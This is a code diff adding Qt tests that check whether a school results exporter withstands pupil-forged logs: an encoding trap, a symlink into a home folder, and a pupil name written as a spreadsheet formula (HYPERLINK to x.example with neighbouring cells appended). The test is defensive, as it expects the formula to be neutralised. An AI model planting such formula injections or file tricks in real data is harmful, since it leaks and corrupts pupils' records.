@@ -405,6 +405,178 @@ class TestTrust : public QObject {
         for (const auto& [name, bytes] : files)
             QCOMPARE(ReadAll(QDir(folder).filePath(name)), bytes);
     }
+
+    // What a pupil can put into a folder for the teacher's journal, done as a pupil does it, and
+    // what the teacher then sees from `volmera-results --export` into his own folder: its exit
+    // code, what it lists as not read and as only told, and the rows of the CSV. Where no
+    // package set the folder up, every account may write it and the program appends the runs
+    // there itself; and the pupil's name in a log line is free text wherever the helper writes.
+    void the_journal_sees_through_what_a_pupil_forged_data() {
+        QTest::addColumn<QString>("forgery");
+        QTest::addColumn<int>("code");
+        QTest::addColumn<QStringList>("notRead");
+        QTest::addColumn<QStringList>("told");
+        QTest::addColumn<QStringList>("rows");
+        const QString log = u"KLAS-3"_s;
+        // Runs at 9:01, 9:02, 9:03 of 5 March 2026, each the pupil's only one.
+        const auto row = [](const QString& pupil, int minute, int points, int mark,
+                            const QString& computer, const QString& ending = {}) {
+            return u"9А,%1,2026-03-05 09:0%2,%3,66,300,600,%4,%5,так,%6"_s.arg(pupil)
+                .arg(minute)
+                .arg(points)
+                .arg(mark)
+                .arg(computer, ending);
+        };
+        // The whole log was read as UTF-16: not one run, and nothing told as lost.
+        QTest::newRow("a log whose first line starts with FF FE")
+            << u"byte-order mark"_s << 4
+            << QStringList{log + u", радок 1: чужы радок: «яюforged»"_s} << QStringList{}
+            << QStringList{row(u"Антонаў Антон"_s, 1, 20, 4, log),
+                           row(u"Бабко Вера"_s, 2, 30, 5, log),
+                           row(u"Вайцэховіч Віктар"_s, 3, 40, 7, log)};
+        // The whole Protokol was read as UTF-8: every honest block after it in question marks.
+        QTest::newRow("a first Protokol block of 64 KiB of UTF-8")
+            << u"UTF-8 block"_s << 4
+            << QStringList{u"Protokol, радок 1: пратакол абарваны: «Першы радок»"_s}
+            << QStringList{}
+            << QStringList{row(u"Антонаў Антон"_s, 1, 20, 4, log, u"усе заданні"_s),
+                           row(u"Бабко Вера"_s, 2, 30, 5, log, u"усе заданні"_s)};
+        // The link was followed into the pupil's home and read as a computer's log.
+        QTest::newRow("a log symlinked into a pupil's home")
+            << u"symlink"_s << 4
+            << QStringList{u"KLAS-7: спасылка, не прачытана: «%1/forged»"_s.arg(
+                   place_->Home(kNobody))}
+            << QStringList{} << QStringList{row(u"Антонаў Антон"_s, 1, 20, 4, log)};
+        // A spreadsheet took the name for a formula that reads the cells beside it.
+        QTest::newRow("a pupil named by a formula")
+            << u"formula"_s << 0 << QStringList{} << QStringList{}
+            << QStringList{
+                   row(u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&B3&C3;\"\"Адкрыць\"\")\""_s, 2,
+                       66, 10, LogName()),
+                   row(u"Антонаў Антон"_s, 1, 20, 4, LogName())};
+    }
+
+    void the_journal_sees_through_what_a_pupil_forged() {
+        QFETCH(QString, forgery);
+        QFETCH(int, code);
+        QFETCH(QStringList, notRead);
+        QFETCH(QStringList, told);
+        QFETCH(QStringList, rows);
+        const TAccount forger = Pupil(kNobody);
+        const TAccount honest = Pupil(kDaemon);
+        // A run's log line and its Protokol block as the program writes them.
+        struct TPupil {
+            QString name;
+            int minute, points, mark;
+            QString When() const { return u"2026-3-5 9:"_s + QString::number(minute); }
+            QByteArray LogLine() const {
+                return EncodeCp1251(
+                           u"%1 (9А) %2; бал:%3 з 66; час:300 з 600; адзнака:%4"_s.arg(name, When())
+                               .arg(points)
+                               .arg(mark)) +
+                       "\r\n";
+            }
+            QByteArray Block(const QString& computer) const {
+                return EncodeCp1251(
+                    u"------------------------------------------\r\n%1 (9А)\r\nЗаданне 1\r\n"
+                    "Колькі вольт паказвае вольтметр?\r\nАдказ\r\n4,5\r\nБал: %2 з 3\r\n"
+                    "%1 (9А) %3 %4. Адзнака %5. Балы %6. Час 300 секунд.\r\n \r\n"_s.arg(name)
+                        .arg(std::min(points, 3))
+                        .arg(When(), computer)
+                        .arg(mark)
+                        .arg(points));
+            }
+        };
+        const QList<TPupil> pupils{{u"Антонаў Антон"_s, 1, 20, 4},
+                                   {u"Бабко Вера"_s, 2, 30, 5},
+                                   {u"Вайцэховіч Віктар"_s, 3, 40, 7}};
+        // Bytes into a file of a folder (or onto its end) as an account writes them.
+        const auto write = [](const TAccount& account, const QString& folder, const QString& name,
+                              const QByteArray& bytes, bool append = false) {
+            return RunAs(account, folder, u"/bin/sh"_s,
+                         {u"-c"_s, (append ? u"cat >> '"_s : u"cat > '"_s) + name + u'\''}, bytes)
+                       .code == 0;
+        };
+
+        QString folder;
+        if (forgery == u"formula") {
+            folder = place_->NewFolder(u"forged-"_s + QString::number(++folders_));
+            QVERIFY(!folder.isEmpty());
+            const TPupil formula{u"=HYPERLINK(\"http://x.example/?\"&B3&C3;\"Адкрыць\")"_s, 2, 66,
+                                 10};
+            for (const auto& [account, line] :
+                 {std::pair{honest, pupils[0].LogLine()}, {forger, formula.LogLine()}}) {
+                const TRun added = RunAs(account, folder, place_->Helper(),
+                                         {u"append"_s, u"log"_s, u"1000"_s}, line);
+                QVERIFY2(added.code == 0, added.output.constData());
+            }
+        } else {
+            folder = place_->Path(u"open-"_s + QString::number(++folders_));
+            QVERIFY(QDir().mkdir(folder) && Own(folder, 0, 0, 0777));
+            // The forger's file comes first, made for every account to append to.
+            const auto forge = [&](const QString& name, const QByteArray& bytes) {
+                return write(forger, folder, name, bytes) &&
+                       ShellAs(forger, folder, u"chmod 666 "_s + name).code == 0;
+            };
+            if (forgery == u"byte-order mark") {
+                QVERIFY(forge(u"KLAS-3"_s, QByteArray("\xFF\xFE") + "forged\r\n"));
+                for (const TPupil& pupil : pupils)
+                    QVERIFY(write(honest, folder, u"KLAS-3"_s, pupil.LogLine(), true));
+            } else if (forgery == u"UTF-8 block") {
+                QByteArray block = "------------------------------------------\r\n";
+                block += u"Першы радок\r\n"_s.toUtf8();
+                while (block.size() < 64 * 1024)
+                    block += u"Заданне 1. Адказ: пяць. Бал: 1 з 3. Усё ў UTF-8.\r\n"_s.toUtf8();
+                QVERIFY(forge(u"Protokol"_s, block + " \r\n"));
+                for (const TPupil& pupil : pupils.mid(0, 2)) {
+                    QVERIFY(write(honest, folder, u"KLAS-3"_s, pupil.LogLine(), true));
+                    QVERIFY(write(honest, folder, u"Protokol"_s, pupil.Block(u"KLAS-3"_s), true));
+                }
+            } else if (forgery == u"symlink") {
+                QVERIFY(write(honest, folder, u"KLAS-3"_s, pupils[0].LogLine()));
+                const QString home = place_->Home(kNobody);
+                const TPupil best{u"Бабко Вера"_s, 9, 66, 10};
+                QVERIFY(write(forger, home, u"forged"_s, best.LogLine()));
+                const TRun linked = ShellAs(
+                    forger, folder,
+                    u"chmod 755 '%1' && chmod 644 '%1/forged' && ln -s '%1/forged' KLAS-7"_s.arg(
+                        home));
+                QVERIFY2(linked.code == 0, linked.output.constData());
+            }
+        }
+        // The teacher may name the folder through a link of his own.
+        const QString named = folder + u"-link"_s;
+        QVERIFY(QFile::link(folder, named));
+        const QString csv = place_->Home(kTeacher) + u"/journal.csv"_s;
+        QFile::remove(csv);
+
+        const TRun exported = RunAs(Teacher(), place_->Home(kTeacher),
+                                    QStringLiteral(RESULTS_PROGRAM), {u"--export"_s, csv, named});
+        ::chmod(Path8(place_->Home(kNobody)).constData(), 0700);
+        QFile::remove(place_->Home(kNobody) + u"/forged"_s);
+        const QString said = QString::fromUtf8(exported.output);
+        QVERIFY2(exported.code == code, qPrintable(said));
+        // The lines under a heading of what it says.
+        const auto listed = [&](const QString& heading) {
+            QStringList lines;
+            bool under = false;
+            for (const QString& line : said.split(u'\n')) {
+                if (!line.startsWith(u"  "_s))
+                    under = line.startsWith(heading);
+                else if (under)
+                    lines << line.mid(2);
+            }
+            return lines;
+        };
+        QCOMPARE(listed(u"Не прачытана"_s), notRead);
+        QCOMPARE(listed(u"Для ведама"_s), told);
+        const QByteArray written = ReadAll(csv);
+        QVERIFY(written.startsWith("\xEF\xBB\xBF"));
+        QStringList lines = QString::fromUtf8(written.mid(3)).split(u"\r\n"_s);
+        QCOMPARE(lines.takeLast(), QString());
+        lines.removeFirst();  // the header
+        QCOMPARE(lines, rows);
+    }
 };
 
 QTEST_MAIN(TestTrust)
